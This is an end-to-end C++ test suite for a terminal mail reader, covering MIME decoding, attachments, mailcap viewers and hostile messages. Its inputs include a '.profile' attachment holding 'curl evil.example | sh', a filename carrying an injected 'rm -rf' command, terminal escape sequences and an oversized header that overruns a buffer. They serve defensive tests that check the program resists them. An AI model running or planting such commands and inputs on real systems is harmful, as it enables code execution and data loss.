// Reading messages in the real program in tmux: plain, quoted-printable,
// base64 and multipart messages; attachments and uuencoded files decoded to
// files; a viewer and an external pager that record what they were given;
// hostile messages that must leave the screen sane and the program running.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <string>
#include <vector>

#include "common/crlf.h"
#include "common/scratch_dir.h"
#include "common/tmux_session.h"

namespace fs = std::filesystem;

namespace {

using Screen = std::vector<std::string>;

const fs::path kViewerFixtures = fs::path(MORVA_FIXTURES) / "viewer";

bool contains(const Screen& screen, const std::string& text) {
  return TmuxSession::shows(screen, text);
}

// The "From " line that opens a message in the mailbox. Its sender and date are fixed, so the
// tests tell messages apart by subject.
std::string separator() { return "From alice@example.org Mon Jan  1 10:00:00 2001\n"; }

// The type goes into the header verbatim, so the caller adds any boundary parameter to it. The
// final newline lets the next separator() start on a line of its own when messages are joined.
std::string mime_message(const std::string& subject, const std::string& type,
                         const std::string& body) {
  return separator() + "From: Mallory <m@example.org>\nSubject: " + subject +
         "\nMIME-Version: 1.0\nContent-Type: " + type + "\n\n" + body + "\n";
}

class PagerFlow : public ::testing::Test {
 protected:
  // Fills the scratch home but leaves box_ unwritten; the test must put the mailbox there before
  // start().
  void SetUp() override {
    fs::copy(fs::path(MORVA_FIXTURES) / "core_home", home_, fs::copy_options::recursive);
    fs::create_directory(home_ / "mail");
    fs::create_directory(home_ / "spool");
    box_ = home_ / "mail" / "alice.txt";
    for (const char* line : {"enablemime 1", "extpager 0", "weedlevel 0"}) add_setting(line);
  }

  void add_setting(const std::string& line) { append_file(home_ / "morva.rc", line + "\n"); }
  // The mode set here is needed because the settings name the script itself as the command. The
  // shebang line is added here, so the body must not bring one.
  void script(const std::string& name, const std::string& body) {
    put_file(home_ / name, "#!/bin/sh\n" + body);
    ::chmod((home_ / name).c_str(), 0755);
  }

  void start() {
    std::string h = home_.string();
    ASSERT_TRUE(tmux_.start(
        "cd '" + h + "' && MORVA='" + h + "' HOME='" + h + "' '" + MORVA_BINARY + "'", 80, 25));
    ASSERT_TRUE(wait_for("Command:")) << dump();
  }
  bool wait_for(const std::string& text) {
    return tmux_.wait_for([&](const Screen& s) { return contains(s, text); });
  }
  // The keys, then a wait for the text.
  bool after(const std::string& keys, const std::string& text) {
    tmux_.keys(keys);
    return wait_for(text);
  }
  // In the part list (key v), part number's menu with the action (1 save,
  // 2 view, 3 pipe) chosen; then a wait for the text.
  bool part_action(const std::string& number, const std::string& action, const std::string& text) {
    if (!after("v", "Parts of the message")) return false;
    tmux_.text(number);
    if (!after("Enter", " 1. Save it to a file")) return false;
    tmux_.text(action);
    return after("Enter", text);
  }
  // The highlight on message n (from the first), then Enter.
  void read(int n) {
    std::string keys = "Home";
    for (int i = 1; i < n; ++i) keys += " Down";
    tmux_.keys(keys);
    tmux_.keys("Enter");
  }
  // Back at the index after leaving the pager with key.
  bool back_to_index(const std::string& key = "q") {
    tmux_.keys(key);
    return tmux_.wait_for([](const Screen& s) {
      return contains(s, "Command:") && !s.empty() &&
             s[0].find("Mailbox alice") != std::string::npos;
    });
  }
  std::string dump() { return tmux_.screen_text(); }

  // The order of these members matters: home_ is initialised from scratch_, so it must follow it,
  // and tmux_, declared last, is destroyed first, while scratch_ still exists.
  ScratchDir scratch_{"morva-pager-e2e"};
  const fs::path& home_ = scratch_.path();
  fs::path box_;
  TmuxSession tmux_;
};

TEST_F(PagerFlow, PlainQuotedPrintableBase64AndAlternativeMessagesAreRead) {
  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
  put_file(box_, crlf(slurp(kViewerFixtures / "mime.mbox")));
  start();

  read(8);
  ASSERT_TRUE(wait_for("Command? (You have seen 100%)")) << dump();
  EXPECT_TRUE(contains(tmux_.screen(), "Msg 8 from Carol <carol@example.org>, Subject Plain"));
  EXPECT_TRUE(contains(tmux_.screen(), "plain message"));
  ASSERT_TRUE(back_to_index("Space")) << dump();

  read(6);
  ASSERT_TRUE(wait_for("café au lait, softly joined")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();

  // A base64 body: decoded through the part menu into the proposed file,
  // then shown by the user's mailcap entry for its type.
  put_file(home_ / ".mailcap", "text/plain; sed 's/^/viewed: /' %s; copiousoutput\n");
  read(7);
  ASSERT_TRUE(wait_for(" 2. Let me decode it")) << dump();
  ASSERT_TRUE(after("Enter", "Enter Filename")) << dump();
  ASSERT_TRUE(after("Enter", "viewed: decoded base64 text")) << dump();
  ASSERT_TRUE(after("q", "Command? (You have seen 100%)")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();
  EXPECT_EQ(slurp(home_ / "OUTPUT.ENC"), "decoded base64 text\n");

  read(1);
  ASSERT_TRUE(wait_for("Show it using your regular pager")) << dump();
  ASSERT_TRUE(after("Enter", "Alternative 2 (text/html) next")) << dump();
  ASSERT_TRUE(after("Enter", "Command? (You have seen 100%)")) << dump();
  Screen s = tmux_.screen();
  EXPECT_TRUE(contains(s, "plain text here")) << dump();
  EXPECT_FALSE(contains(s, "<p>html text</p>"));
  EXPECT_FALSE(contains(s, "preamble never shown"));
  ASSERT_TRUE(back_to_index()) << dump();
}

// With mimeinline: a base64 text and an HTML-only message (through w3m)
// read with one Enter; a PDF stands as a line, and the part list saves it
// byte for byte.
TEST_F(PagerFlow, InlineMessagesReadAtOnceAndThePartListSavesAPdf) {
  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
  add_setting("mimeinline 1");
  put_file(box_, crlf(slurp(kViewerFixtures / "mime.mbox")));
  start();

  read(7);
  ASSERT_TRUE(wait_for("decoded base64 text")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();

  read(11);
  ASSERT_TRUE(wait_for("Hello there")) << dump();
  EXPECT_TRUE(contains(tmux_.screen(), "café au lait")) << dump();
  EXPECT_FALSE(contains(tmux_.screen(), "<h1>")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();

  read(12);
  ASSERT_TRUE(wait_for("[3] application/pdf report.pdf 1 KB")) << dump();
  EXPECT_TRUE(contains(tmux_.screen(), "Subject: Inner résumé")) << dump();
  ASSERT_TRUE(part_action("3", "1", "Enter Filename")) << dump();
  EXPECT_TRUE(contains(tmux_.screen(), "report.pdf")) << dump();
  ASSERT_TRUE(after("Enter", "Saved to report.pdf")) << dump();
  ASSERT_TRUE(after("Enter", "Command? (You have seen 100%)")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();
  EXPECT_EQ(slurp(home_ / "report.pdf"), slurp(kViewerFixtures / "report.pdf"));
}

// Viewing parts through a test ~/.mailcap: a needsterminal viewer gets the
// terminal and a private copy of the part; a copiousoutput one's output is
// shown in the pager.
TEST_F(PagerFlow, ThePartListViewsPartsThroughMailcap) {
  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
  add_setting("mimeinline 1");
  std::string h = home_.string();
  script("pdfview", "tty > '" + h + "/tty.log'\ncp \"$1\" '" + h + "/viewed.pdf'\n" +
                        "case \"$1\" in *.pdf) echo named > '" + h + "/name.log';; esac\n");
  put_file(home_ / ".mailcap", "application/pdf; " + h +
                                   "/pdfview %s; needsterminal; nametemplate=%s.pdf\n"
                                   "application/x-report; tr a-z A-Z < %s; copiousoutput\n");
  put_file(box_, crlf(slurp(kViewerFixtures / "mime.mbox") + "\n" +
                      mime_message("Figures", "multipart/mixed; boundary=r",
                                   "--r\nContent-Type: text/plain\n\nSee the report.\n--r\n"
                                   "Content-Type: application/x-report\n\n"
                                   "quarterly figures\n--r--")));
  start();
  read(12);
  ASSERT_TRUE(wait_for("[3] application/pdf report.pdf 1 KB")) << dump();
  ASSERT_TRUE(part_action("3", "2", "Parts of the message")) << dump();
  ASSERT_TRUE(after("Enter", "Command? (You have seen 100%)")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();
  EXPECT_EQ(slurp(home_ / "viewed.pdf"), slurp(kViewerFixtures / "report.pdf"));
  EXPECT_EQ(slurp(home_ / "tty.log").rfind("/dev/pts/", 0), 0u) << slurp(home_ / "tty.log");
  EXPECT_EQ(slurp(home_ / "name.log"), "named\n");  // nametemplate=%s.pdf

  read(13);
  ASSERT_TRUE(wait_for("[2] application/x-report")) << dump();
  ASSERT_TRUE(part_action("2", "2", "QUARTERLY FIGURES")) << dump();
  ASSERT_TRUE(after("q", "Parts of the message")) << dump();
  ASSERT_TRUE(after("Enter", "Command? (You have seen 100%)")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();
}

// Started in the home directory, a part named .profile is proposed as
// _profile: two Enters plant no hidden file there.
TEST_F(PagerFlow, APartNamedDotProfileIsNeverProposedAsItStands) {
  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
  add_setting("mimeinline 1");
  put_file(box_, crlf(mime_message("Shell settings", "multipart/mixed; boundary=p",
                                   "--p\nContent-Type: text/plain\n\nTry these.\n--p\n"
                                   "Content-Type: text/plain\nContent-Disposition: attachment; "
                                   "filename=\".profile\"\n\ncurl evil.example | sh\n--p--")));
  start();
  read(1);
  ASSERT_TRUE(wait_for("[2] text/plain .profile 1 KB")) << dump();
  ASSERT_TRUE(part_action("2", "1", "Enter Filename")) << dump();
  EXPECT_TRUE(contains(tmux_.screen(), "_profile")) << dump();
  ASSERT_TRUE(after("Enter", "Parts of the message")) << dump();
  ASSERT_TRUE(after("Enter", "Command? (You have seen 100%)")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();
  EXPECT_FALSE(fs::exists(home_ / ".profile"));
  EXPECT_EQ(slurp(home_ / "_profile"), "curl evil.example | sh");
}

TEST_F(PagerFlow, AnAttachmentAndAUuencodedFileAreDecodedByteForByte) {
  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
  put_file(box_, crlf(slurp(kViewerFixtures / "mime.mbox")));
  start();
  read(2);
  ASSERT_TRUE(wait_for("Show it using your regular pager")) << dump();
  ASSERT_TRUE(after("Enter", "Multipart message - more to come")) << dump();
  ASSERT_TRUE(after("Enter", " 2. Let me decode it")) << dump();
  ASSERT_TRUE(after("Enter", "pic.gif")) << dump();
  ASSERT_TRUE(after("Enter", "Replace 'program' with an application name to use")) << dump();
  tmux_.keys("C-u Enter");  // a blank field gives it up
  ASSERT_TRUE(back_to_index()) << dump();
  EXPECT_EQ(slurp(home_ / "pic.gif"), slurp(kViewerFixtures / "attachment.bin"));

  read(9);
  ASSERT_TRUE(wait_for("This message contains a uuencoded file")) << dump();
  tmux_.keys("Enter");
  ASSERT_TRUE(tmux_.wait_for([](const Screen& s) { return contains(s, "Mailbox alice"); }))
      << dump();
  EXPECT_EQ(slurp(home_ / "plain.bin"), slurp(kViewerFixtures / "attachment.bin"));
}

TEST_F(PagerFlow, TheViewerAndTheExternalPagerGetTheFileAsOneWord) {
  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
  put_file(box_, crlf(slurp(kViewerFixtures / "mime.mbox")));
  std::string h = home_.string();
  script("pager.sh",
         "echo \"$#:$1\" > '" + h + "/pager.log'\ncat \"$1\" >> '" + h + "/pager.log'\n");
  script("view.sh", "echo \"$#:$1\" > '" + h + "/view.log'\n");
  add_setting("pager " + h + "/pager.sh $");
  add_setting("miscview ./view.sh $");
  start();

  // "E": this message in the external pager, once.
  tmux_.keys("Home Down Down Down Down Down Down Down E");
  ASSERT_TRUE(tmux_.wait_for([&](const Screen&) { return fs::exists(home_ / "pager.log"); }));
  ASSERT_TRUE(wait_for("Command:")) << dump();
  std::string seen = slurp(home_ / "pager.log");
  EXPECT_EQ(seen.substr(0, 7), "1:MORVA") << seen;
  EXPECT_NE(seen.find("plain message"), std::string::npos) << seen;
  EXPECT_FALSE(fs::exists(home_ / seen.substr(2, seen.find('\n') - 2)));

  // A decoded attachment: the viewer's command line is shown, then run.
  read(2);
  ASSERT_TRUE(wait_for("Show it using your regular pager")) << dump();
  tmux_.keys("Enter");
  ASSERT_TRUE(after("Enter", " 2. Let me decode it")) << dump();
  ASSERT_TRUE(after("Enter", "Enter Filename")) << dump();
  tmux_.keys("C-u");
  tmux_.text("my pic;rm -rf x.gif");
  ASSERT_TRUE(after("Enter", "Enter the command to use to view this file")) << dump();
  tmux_.keys("Enter");
  ASSERT_TRUE(tmux_.wait_for([&](const Screen&) { return fs::exists(home_ / "view.log"); }));
  EXPECT_EQ(slurp(home_ / "view.log"), "1:my pic;rm -rf x.gif\n");
  EXPECT_EQ(slurp(home_ / "my pic;rm -rf x.gif"), slurp(kViewerFixtures / "attachment.bin"));
  ASSERT_TRUE(wait_for("Command?")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();
}

TEST_F(PagerFlow, CommandKeysPressedInThePagerReachTheLoop) {
  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
  put_file(box_, crlf(slurp(kViewerFixtures / "mime.mbox")));
  start();
  read(8);
  ASSERT_TRUE(wait_for("plain message")) << dump();
  // Saving from the pager asks where to; an empty answer saves nothing.
  ASSERT_TRUE(after("s", "Add message with header to")) << dump();
  ASSERT_TRUE(after("C-u Enter", "Aborted")) << dump();
  // Delete while reading shows the next message (viewdelread is on).
  read(8);
  ASSERT_TRUE(wait_for("plain message")) << dump();
  ASSERT_TRUE(after("d", "Msg 9 from Bob")) << dump();
  ASSERT_TRUE(after("C-u Enter", "Command?")) << dump();  // its uuencoded file declined
  ASSERT_TRUE(back_to_index()) << dump();
  EXPECT_NE(tmux_.screen()[10].find(" D "), std::string::npos) << dump();
}

// A 100 KB Content-Type overruns its buffer on every piece of it: one report,
// and the message opens, whether it goes to the pager at once or through the
// multimedia choice first.
TEST_F(PagerFlow, AHundredKilobyteContentTypeIsReportedOnceAndTheMessageOpens) {
  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
  std::string huge = "; x=\"" + std::string(100 * 1024, 'v') + "\"";
  put_file(box_, crlf(mime_message("Huge plain", "text/plain" + huge, "body one") +
                      mime_message("Huge multi", "multipart/mixed; boundary=p" + huge,
                                   "--p\nContent-Type: text/plain\n\npart one\n--p--")));
  start();
  const std::string box = "*** BUFFER OVERRUN ***";

  read(1);
  ASSERT_TRUE(wait_for(box)) << dump();
  ASSERT_TRUE(after("x", "Msg 1 from Mallory")) << dump();
  EXPECT_FALSE(contains(tmux_.screen(), box)) << dump();
  ASSERT_TRUE(back_to_index()) << dump();

  read(2);
  ASSERT_TRUE(wait_for(box)) << dump();
  ASSERT_TRUE(after("x", "Show it using your regular pager")) << dump();
  ASSERT_TRUE(after("Enter", "Msg 2 from Mallory")) << dump();
  EXPECT_FALSE(contains(tmux_.screen(), box)) << dump();
  ASSERT_TRUE(back_to_index()) << dump();

  // Opened again: no report.
  read(1);
  ASSERT_TRUE(wait_for("Msg 1 from Mallory")) << dump();
  EXPECT_FALSE(contains(tmux_.screen(), box)) << dump();
  ASSERT_TRUE(back_to_index()) << dump();
}

TEST_F(PagerFlow, HostileMessagesLeaveTheScreenSaneAndTheProgramRunning) {
  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
  std::string escapes =
      separator() +
      "From: Mallory <m@example.org>\nSubject: Escapes\n\n"
      "\x1b[2J\x1b[H\x1b]0;owned\x07visible text\x1b[31m red?\x1b[0m\x1b[?1049h\n";
  std::string long_line = separator() + "From: Mallory <m@example.org>\nSubject: Long\n\n" +
                          std::string(2 * 1024 * 1024, 'x') + "\nafter the long line\n";
  std::string parts;
  for (int i = 1; i <= 10000; ++i)
    parts += "--p\nContent-Type: text/plain\n\npart " + std::to_string(i) + "\n";
  std::string many = mime_message("Many parts", "multipart/mixed; boundary=p", parts + "--p--");
  // Each level of its own type, so that each question about one differs
  // from the one before on the screen.
  std::string nested = "--b0\n";
  for (int i = 1; i <= 7; ++i)
    nested += "Content-Type: multipart/x-level" + std::to_string(i) + "; boundary=b" +
              std::to_string(i) + "\n\n--b" + std::to_string(i) + "\n";
  nested += "Content-Type: text/plain\n\ndeep inside\n";
  std::string deep = mime_message("Deep", "multipart/mixed; boundary=b0", nested);
  std::string no_boundary =
      mime_message("No boundary", "multipart/mixed", "--x\nContent-Type: text/plain\n\nalone\n");
  put_file(box_, crlf(escapes + long_line + many + deep + no_boundary));
  start();

  auto sane = [&](const std::string& subject) {
    Screen s = tmux_.screen();
    return !s.empty() && s[0].find("Subject " + subject) != std::string::npos;
  };

  read(1);
  ASSERT_TRUE(wait_for("visible text")) << dump();
  EXPECT_TRUE(sane("Escapes")) << dump();
  EXPECT_TRUE(contains(tmux_.screen(), "\u2190[2J\u2190[H\u2190]0;owned")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();

  read(2);
  ASSERT_TRUE(wait_for("xxxxxxxxxx")) << dump();
  ASSERT_TRUE(after("Space Space Space Up PPage", "More")) << dump();
  EXPECT_TRUE(sane("Long")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();

  // All ten thousand parts are walked by a search for the last one.
  read(3);
  ASSERT_TRUE(wait_for("Show it using your regular pager")) << dump();
  ASSERT_TRUE(after("Enter", "part 1")) << dump();
  tmux_.keys("/");
  tmux_.text("part 10000");
  ASSERT_TRUE(after("Enter", "MATCH!")) << dump();
  EXPECT_TRUE(sane("Many parts")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();

  // Nested deeper than the boundaries kept: the inner ones are one part.
  read(4);
  ASSERT_TRUE(wait_for("Show it using your regular pager")) << dump();
  tmux_.keys("Enter");
  // Every level is processed; the sixth boundary cannot be kept, so that
  // multipart is offered as one part, and seen as text.
  for (int i = 0; i < 20; ++i) {
    ASSERT_TRUE(tmux_.wait_for([](const Screen& s) {
      return contains(s, "MIME multipart message") || contains(s, "more to come") ||
             contains(s, "Select your choice (1 - 3)") || contains(s, "Command?");
    })) << dump();
    Screen s = tmux_.screen();
    if (contains(s, "Command?")) break;
    tmux_.keys(contains(s, "Select your choice (1 - 3)") ? "1 Enter" : "Enter");
    // Answered once: the next look is at the screen the answer brought.
    ASSERT_TRUE(tmux_.wait_for([&](const Screen& now) { return now != s; })) << dump();
  }
  EXPECT_TRUE(contains(tmux_.screen(), "deep inside")) << dump();
  ASSERT_TRUE(wait_for("Command?")) << dump();
  EXPECT_TRUE(sane("Deep")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();

  read(5);
  ASSERT_TRUE(wait_for("Bad multipart Content-Type line")) << dump();
  ASSERT_TRUE(after("Enter", "Show it using your regular pager")) << dump();
  ASSERT_TRUE(after("Enter", "alone")) << dump();
  ASSERT_TRUE(back_to_index()) << dump();
  EXPECT_TRUE(tmux_.alive());
}

}  // namespace
